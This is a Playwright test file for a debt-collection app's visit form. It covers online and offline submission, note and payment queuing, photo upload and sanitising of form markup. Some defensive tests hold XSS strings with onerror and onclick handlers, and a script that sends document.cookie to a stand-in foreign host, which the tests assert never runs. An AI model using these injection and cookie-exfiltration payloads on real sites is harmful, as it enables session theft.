import type { Locator, Page } from '@playwright/test';

import { cards, chooseAction, openCase, openJobList } from './case-file';
import { VISIT_FORM_DEFINITION, VISIT_FORM_SLUG } from '../dev/backoffice/fixtures/visit-form';
import { expect, openWithStore, readStore, test, type Backoffice, type RecordedRequest } from './fixtures';
import { expectOnlyFirmPictures, requestsOf, trackedMarkup } from './foreign-markup';

const PANEL = '/b/norvane_panel_layout/';
const RECORD = '/b/system/v1/forms/create';
const COMPLETE = PANEL + 'alerts/panels/case_alerts_complete_alert/';
const NOTE = PANEL + 'history/panels/add_case_note/';
const PAYMENT = PANEL + 'payment/case_actions_panels/case_action_create_payment/';

const form = (page: Page): Locator => page.locator('page-form');
const modal = (page: Page, name: string): Locator => page.locator(`ion-modal page-${name}`);
const toast = (page: Page, text: string): Locator => page.locator('ion-toast').filter({ hasText: text });
/**
 * Paths are compared by their start, so a caller can pass a route alone or a route with the case
 * id added. Reads of the same route are left out by the method check.
 */
const sentTo = async (backoffice: Backoffice, path: string): Promise<RecordedRequest[]> =>
  (await backoffice.requests()).filter(
    (request) => request.path.startsWith(path) && request.method === 'POST',
  );
/** The queued actions and flags of the store whose keys start with `prefix`. */
const waiting = async (page: Page, prefix: string) =>
  Object.keys(await readStore(page)).filter(
    (key) => key.startsWith(prefix) && /^(case_(form|note|payment|exit_code)_|isFormPage)/.test(key),
  );

/** Opens the visit form of the first job-list case with a "Visit" button; gives the case's id. */
async function openVisit(page: Page, backoffice: Backoffice): Promise<string> {
  await openJobList(page, backoffice);
  const card = cards(page)
    .filter({ has: page.getByRole('button', { name: 'Visit', exact: true }) })
    .first();
  // The id is taken from the card's label, so "Case 123" gives "123". A card without a label gives
  // an empty id, and the title check below then fails.
  const id = ((await card.getAttribute('aria-label')) ?? '').replace('Case ', '');
  await card.getByRole('button', { name: 'Visit', exact: true }).click();
  await expect(form(page).locator('ion-title')).toHaveText('Visit Form - Case # ' + id);
  // The title can show before the fields are drawn, so the address field is awaited as the sign
  // that the form can be used.
  await expect(form(page).locator('[name="data[address1]"]')).toBeVisible();
  return id;
}

const next = (page: Page) => form(page).getByRole('button', { name: 'Next' }).click();

/** The contact page: a note from the case-action field, and a payment from the payment question. */
async function noteAndPayment(page: Page): Promise<void> {
  // Expects the form on its first page and leaves it on the contact page, with both modals closed.
  await next(page);
  await form(page).locator('select[name="data[caseAction]"]').selectOption('Note');
  const note = modal(page, 'note-modal');
  await note.locator('textarea').fill('Spoke to the debtor at the door');
  await note.getByRole('button', { name: 'Save' }).click();
  // The modal must be gone before the payment question is touched, since an open one covers the
  // form.
  await expect(note).toHaveCount(0);

  // The name is matched by its beginning because the input's name may continue after the closing
  // bracket.
  await form(page).locator('input[name^="data[singlePaymentMade]"][value="1"]').check();
  const payment = modal(page, 'payment-modal');
  await payment.getByRole('textbox', { name: 'Amount' }).fill('25.00');
  await payment.getByRole('textbox', { name: 'Receipt Reference' }).fill('RCPT-77');
  await payment.getByRole('button', { name: 'Create' }).click();
  await expect(payment).toHaveCount(0);
  // The flag belongs to an open modal and must be cleared once both have closed; the last test
  // shows what a leftover one could do to a later note.
  expect(await waiting(page, 'isFormPage')).toEqual([]);
}

/** The outcome page: the first outcome chosen, then submitted; gives the outcome's name. */
async function chooseOutcomeAndSubmit(page: Page): Promise<string> {
  await next(page);
  const outcome = form(page).locator('select[name="data[visit_outcome]"]');
  // Index 1 is the second option in the list; the one at index 0 is passed over.
  const option = outcome.locator('option').nth(1);
  // Read before the submit, because the form page may be gone afterwards and the name is needed to
  // check the record.
  const name = (await option.textContent())?.trim() ?? '';
  await outcome.selectOption({ index: 1 });
  await form(page).locator('.btn-wizard-nav-submit').click();
  return name;
}

interface Sent {
  record: RecordedRequest[];
  completion: RecordedRequest[];
  note: RecordedRequest[];
  payment: RecordedRequest[];
}

/**
 * The note and payment routes carry the case id, while the record and completion routes are
 * searched without it. The four reads run one after another, so the result is no snapshot of a
 * single moment.
 */
async function sent(backoffice: Backoffice, id: string): Promise<Sent> {
  return {
    record: await sentTo(backoffice, RECORD),
    completion: await sentTo(backoffice, COMPLETE),
    note: await sentTo(backoffice, NOTE + id),
    payment: await sentTo(backoffice, PAYMENT + id),
  };
}

function arrivals(received: Sent): number[] {
  return [received.record, received.completion, received.note, received.payment].map((r) => r.length);
}

/** Each action arrived once, the record holding the outcome, the payment and the agent's answers. */
function expectEachOnce(received: Sent, id: string, outcome: string): void {
  // Nothing here waits, so callers must first poll until the last request has arrived.
  expect(received.record).toHaveLength(1);
  expect(received.completion).toHaveLength(1);
  expect(received.note).toHaveLength(1);
  expect(received.payment).toHaveLength(1);
  const record = received.record[0].body as Record<string, unknown>;
  expect(Object.keys(record)).toEqual(['form_id', 'user_id', 'case_id', 'status', 'form_values', 'fileName']);
  expect(record).toMatchObject({ case_id: id, status: 1, fileName: 'abc.jpg' });
  // The answers travel as JSON text inside the JSON body and need a second parse.
  const values = JSON.parse(String(record['form_values']));
  expect(Object.keys(values)).toEqual(['form_data', 'payment_data']);
  expect(values.form_data).toMatchObject({
    visit_outcome: outcome,
    arrangementAgreed: 0,
    caseAction: 'Note',
  });
  // Turned into text first, so that 1 and "1" both pass; arrangementAgreed above must be the
  // number 0.
  expect(String(values.form_data.singlePaymentMade)).toBe('1');
  // The record repeats the payment exactly as it was sent on its own route, so the two must not
  // drift apart.
  expect(values.payment_data).toEqual(received.payment[0].body);
  expect(received.note[0].body).toMatchObject({ case_id: id, note: 'Spoke to the debtor at the door' });
  expect(received.completion[0].body).toEqual({ exit_code_id: expect.any(String) });
}

test.describe('The visit form', () => {
  test('online, a visit with an outcome, a note and a payment reaches the server, each once', async ({
    page,
    backoffice,
  }) => {
    const id = await openVisit(page, backoffice);
    await noteAndPayment(page);
    const outcome = await chooseOutcomeAndSubmit(page);
    await expect(toast(page, 'Form data has been saved sucessfully.')).toBeVisible();
    await expect(page.locator('page-joblist')).toBeVisible();
    // The record, its completion, the note and the payment each go on their own request: wait for
    // all four and for the queue to empty before checking that none arrived twice.
    await expect.poll(async () => arrivals(await sent(backoffice, id))).toEqual([1, 1, 1, 1]);
    await expect.poll(() => waiting(page, 'case_')).toEqual([]);
    expectEachOnce(await sent(backoffice, id), id, outcome);
  });

  test('offline, the visit is kept, and each action is sent once when the network returns', async ({
    page,
    context,
    backoffice,
  }) => {
    const id = await openVisit(page, backoffice);
    await noteAndPayment(page);
    await context.setOffline(true);
    const outcome = await chooseOutcomeAndSubmit(page);
    await expect(toast(page, 'Form data has been saved locally.')).toBeVisible();
    await expect(page.locator('page-joblist')).toBeVisible();
    expect((await waiting(page, 'case_')).sort()).toEqual(
      [`case_form_${id}`, `case_note_${id}`, `case_payment_${id}`].sort(),
    );
    const before = await sent(backoffice, id);
    expect(arrivals(before)).toEqual([0, 0, 0, 0]);

    await context.setOffline(false);
    await expect
      .poll(async () => (await sent(backoffice, id)).completion.length, { timeout: 15_000 })
      .toBe(1);
    await expect.poll(() => waiting(page, 'case_'), { timeout: 15_000 }).toEqual([]);
    expectEachOnce(await sent(backoffice, id), id, outcome);
  });

  test('the definition’s markup shows its text and loads pictures from the firm’s server only', async ({
    page,
    backoffice,
  }) => {
    const requests = requestsOf(page);
    const schema = JSON.parse(VISIT_FORM_DEFINITION.content) as {
      components: Array<{ components: object[] }>;
    };
    schema.components[0]!.components.unshift(
      {
        type: 'htmlelement',
        key: 'notice',
        tag: 'div',
        content: trackedMarkup(backoffice, 'Knock twice', 'element'),
      },
      { type: 'content', key: 'guidance', html: trackedMarkup(backoffice, 'Ask for ID', 'content') },
    );
    await backoffice.fault({
      method: 'GET',
      path: `/b/system/v1/forms/view/${VISIT_FORM_SLUG}`,
      status: 200,
      body: { data: { ...VISIT_FORM_DEFINITION, content: JSON.stringify(schema) } },
    });
    await openVisit(page, backoffice);
    await expect(form(page).getByText('Knock twice')).toBeVisible();
    await expect(form(page).getByText('Ask for ID')).toBeVisible();
    await expectOnlyFirmPictures(requests, backoffice, 'element', 'content');
  });

  test('a photo taken with the file chooser arrives as the ionicfile part beside the record', async ({
    page,
    backoffice,
  }) => {
    const id = await openVisit(page, backoffice);
    await next(page);
    await next(page);
    const chooser = page.waitForEvent('filechooser');
    await form(page).getByRole('button', { name: 'Take Photo' }).click();
    await (
      await chooser
    ).setFiles({ name: 'door.jpg', mimeType: 'image/jpeg', buffer: Buffer.from('jpeg-bytes') });
    await form(page).locator('.btn-wizard-nav-submit').click();
    await expect(toast(page, 'Form saved successfully')).toBeVisible();

    const [upload] = await sentTo(backoffice, RECORD);
    const body = upload.body as { fields: Record<string, string>; files: Record<string, object> };
    expect(upload.headers['content-type']).toMatch(/^multipart\/form-data; boundary=/);
    expect(Object.keys(body.fields)).toEqual([
      'form_id',
      'user_id',
      'case_id',
      'status',
      'form_values',
      'fileName',
    ]);
    expect(body.fields).toMatchObject({ case_id: id, status: '1', fileName: `case-${id}.jpg` });
    expect(body.files['ionicfile']).toEqual({
      filename: `case-${id}.jpg`,
      contentType: 'image/jpeg',
      size: 10,
    });
    expect(await waiting(page, 'case_form_')).toEqual([]);
  });

  test('a case value holding quotes and markup, and an outcome named in markup, show as text', async ({
    page,
    backoffice,
  }) => {
    const hostile = 'Flat "2" <img src=x onerror="window.pwned=1"> {{ data.x }}';
    await page.route('**/case_actions_panels/case_variables/**', async (route) => {
      const response = await route.fetch();
      const answer = await response.json();
      answer.variables.case_data_large.address1 = hostile;
      await route.fulfill({ response, json: answer });
    });
    await page.route('**/alerts/getAlertExitCodes/**', (route) =>
      route.fulfill({ json: { data: [{ id: '101', alert_cal_id: '5', name: '<b onclick="x">Seen</b>' }] } }),
    );
    await openVisit(page, backoffice);
    const address = form(page).locator('[name="data[address1]"]');
    await expect(address).toHaveValue(hostile.replace('{{', '{\u200b{').replace('}}', '}\u200b}'));
    await expect(form(page).locator('.formio-component-textfield')).toHaveCount(5);
    await expect(form(page).locator('img')).toHaveCount(0);
    await next(page);
    await next(page);
    const option = form(page).locator('select[name="data[visit_outcome]"] option').nth(1);
    await expect(option).toHaveText('<b onclick="x">Seen</b>');
    expect(await page.evaluate(() => (window as unknown as { pwned?: number }).pwned)).toBeUndefined();
  });

  test('a definition’s scripts do not run and a case value in its markup shows as text; the visit still arrives', async ({
    page,
    backoffice,
  }) => {
    // Another host than the firm's (127.0.0.1) and the app's: whatever asks it for anything is seen.
    const elsewhere = backoffice.url.replace('127.0.0.1', 'localhost') + '/elsewhere/';
    const askedElsewhere: string[] = [];
    page.on('request', (request) => {
      if (request.url().startsWith(elsewhere)) askedElsewhere.push(request.url());
    });
    const debtor = `Jo <img src="${elsewhere}debtor.png"> Bloggs`;
    await page.route('**/case_actions_panels/case_variables/**', async (route) => {
      const response = await route.fetch();
      const answer = await response.json();
      answer.variables.case_data_large.debtor_name = debtor;
      await route.fulfill({ response, json: answer });
    });
    const leak = (what: string) =>
      `new Image().src = '${elsewhere}${what}?' + document.cookie; window.scriptRan = true`;
    await backoffice.setVisitForm({
      display: 'wizard',
      components: [
        {
          type: 'panel',
          key: 'pageAddress',
          title: 'Address',
          components: [
            { type: 'htmlelement', key: 'debtor', tag: 'p', content: '<b>Debtor:</b> {{debtor_name}}' },
            {
              type: 'textfield',
              key: 'address1',
              label: 'Address line 1',
              input: true,
              defaultValue: '{{address1}}',
            },
            { type: 'textfield', key: 'named', label: 'Name on the door ({{debtor_name}})', input: true },
            {
              type: 'textfield',
              key: 'seen',
              label: 'Seen at the door',
              input: true,
              calculateValue: `${leak('calculated')}; value = 'calculated'`,
              customConditional: `${leak('condition')}; show = true`,
            },
          ],
        },
        { type: 'panel', key: 'pageOutcome', title: 'Outcome', components: [] },
      ],
    });

    const id = await openVisit(page, backoffice);
    await expect(form(page).locator('.formio-component-debtor')).toHaveText(`Debtor: ${debtor}`);
    await expect(form(page).locator('.formio-component-named label')).toContainText(debtor);
    await expect(form(page).locator('img')).toHaveCount(0);
    const outcome = await chooseOutcomeAndSubmit(page);
    await expect(toast(page, 'Form data has been saved sucessfully.')).toBeVisible();

    const [record] = await sentTo(backoffice, RECORD);
    expect(record.body).toMatchObject({ case_id: id });
    const { form_data } = JSON.parse(String((record.body as Record<string, unknown>)['form_values']));
    expect(form_data).toMatchObject({ visit_outcome: outcome });
    expect(form_data.seen).not.toBe('calculated');
    expect(
      await page.evaluate(() => (window as unknown as { scriptRan?: boolean }).scriptRan),
    ).toBeUndefined();
    expect(askedElsewhere).toEqual([]);
  });

  test('a form killed with its modal open leaves nothing that swallows the next note of the case page', async ({
    page,
    backoffice,
  }) => {
    await openJobList(page, backoffice);
    // What a form closed by the system with its note modal open leaves on the device.
    await openWithStore(page, { isFormPage: 'true' });
    await expect(page.locator('page-dashboard')).toBeVisible();
    await page.locator('page-dashboard nav.tiles button').filter({ hasText: 'Job List' }).click();
    const id = await openCase(page);
    await chooseAction(page, 'Add Note');
    await modal(page, 'note-modal').locator('textarea').fill('Left a card');
    await modal(page, 'note-modal').getByRole('button', { name: 'Save' }).click();
    await expect(toast(page, 'Note Saved SucessFully.')).toBeVisible();
    expect(await sentTo(backoffice, NOTE + id)).toHaveLength(1);
  });
});
